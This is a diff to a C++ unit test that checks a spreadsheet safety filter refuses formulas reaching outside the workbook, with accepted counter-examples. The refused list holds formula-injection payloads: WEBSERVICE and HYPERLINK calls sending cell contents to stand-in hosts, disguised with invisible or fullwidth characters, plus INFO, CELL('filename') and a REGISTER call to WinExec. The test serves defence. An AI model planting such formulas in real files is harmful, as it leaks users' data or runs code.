@@ -341,11 +341,31 @@ TEST_F(SpreadsheetDataSafety, FormulasThatReachOutsideAreRefused) {
         {"'Q1 Book.ods'!A1", "a reference to another file or a URL"},
         {R"(REGISTER("kernel32","WinExec","JCJ"))", "the function REGISTER"},
         {R"(_xlfn.REGISTER.ID("user32","MessageBoxA"))", "the function REGISTER.ID"},
+        // Spellings a spreadsheet may read as the same names, and the calls that send or tell.
+        {"WEB\u00ADSERVICE(\"http://x/\"&A1)", "the function WEBSERVICE"},
+        {"\uFF37\uFF25\uFF22\uFF33\uFF25\uFF32\uFF36\uFF29\uFF23\uFF25(\"http://x/\")", "the function WEBSERVICE"},
+        {"W\u200BEBSERVICE(\"http://x/\")", "the function WEBSERVICE"},
+        {"\uFF02x\uFF02&WEBSERVICE(\"http://x/\")", "the function WEBSERVICE"},
+        {R"(IMPORTDATA("https://x.example/a.csv"))", "the function IMPORTDATA"},
+        {R"(IMPORTXML("https://x.example/","//a"))", "the function IMPORTXML"},
+        {R"(INFO("directory"))", "the function INFO, which tells about the computer"},
+        {R"(info( "osversion" ))", "the function INFO, which tells about the computer"},
+        {R"(INFO(A1))", "the function INFO, which tells about the computer"},
+        {R"(CELL("filename"))", "the function CELL with \"filename\", which tells where the file lies"},
+        {R"(CELL("FileName",A1))", "the function CELL with \"filename\", which tells where the file lies"},
+        {R"(CELL(B1,A1))", "the function CELL with \"filename\", which tells where the file lies"},
+        {R"(HYPERLINK("http://x.example/?q="&A1))", "a link whose address is made of the workbook's contents"},
+        {R"(HYPERLINK(CONCAT("https://x.example/",A1),"go"))", "a link whose address is made of the workbook's contents"},
+        {R"("https://x.example/?q="&A1)", "a link whose address is made of the workbook's contents"},
+        {R"(TEXTJOIN("",TRUE,"mailto:a@x.example?body=",A1:A9))", "a link whose address is made of the workbook's contents"},
     };
     for (const auto& [formula, reason] : refused) EXPECT_EQ(externalReach(formula), std::string(reason)) << formula;
     for (const char* formula : {"SUM(A1:A3)", R"(HYPERLINK("https://example.com","site"))", R"(INDIRECT("B"&ROW()))",
                                 R"(CONCAT("a|b","c"))", R"(IF(A1="file","x","y"))", "'My Sheet'!A1*2",
-                                R"(IF(A1="Book1.xlsx!x",1,0))", "'Q1.2024'!A1", "REGISTERED_TOTAL*2"}) {
+                                R"(IF(A1="Book1.xlsx!x",1,0))", "'Q1.2024'!A1", "REGISTERED_TOTAL*2",
+                                R"(INFO("numfile"))", R"(CELL("address",A1))", R"(HYPERLINK(B2,"open"))",
+                                R"(HYPERLINK("https://example.com/a?b=1","site"))", R"("Total: "&A1)",
+                                "\uFF33\uFF35\uFF2D(A1:A3)", "MYINFO(A1)", R"(CONCAT("https",A1))"}) {
         EXPECT_EQ(externalReach(formula), std::nullopt) << formula;
     }
     const Json content = Json::parse(R"({"rows": [[1]]})");
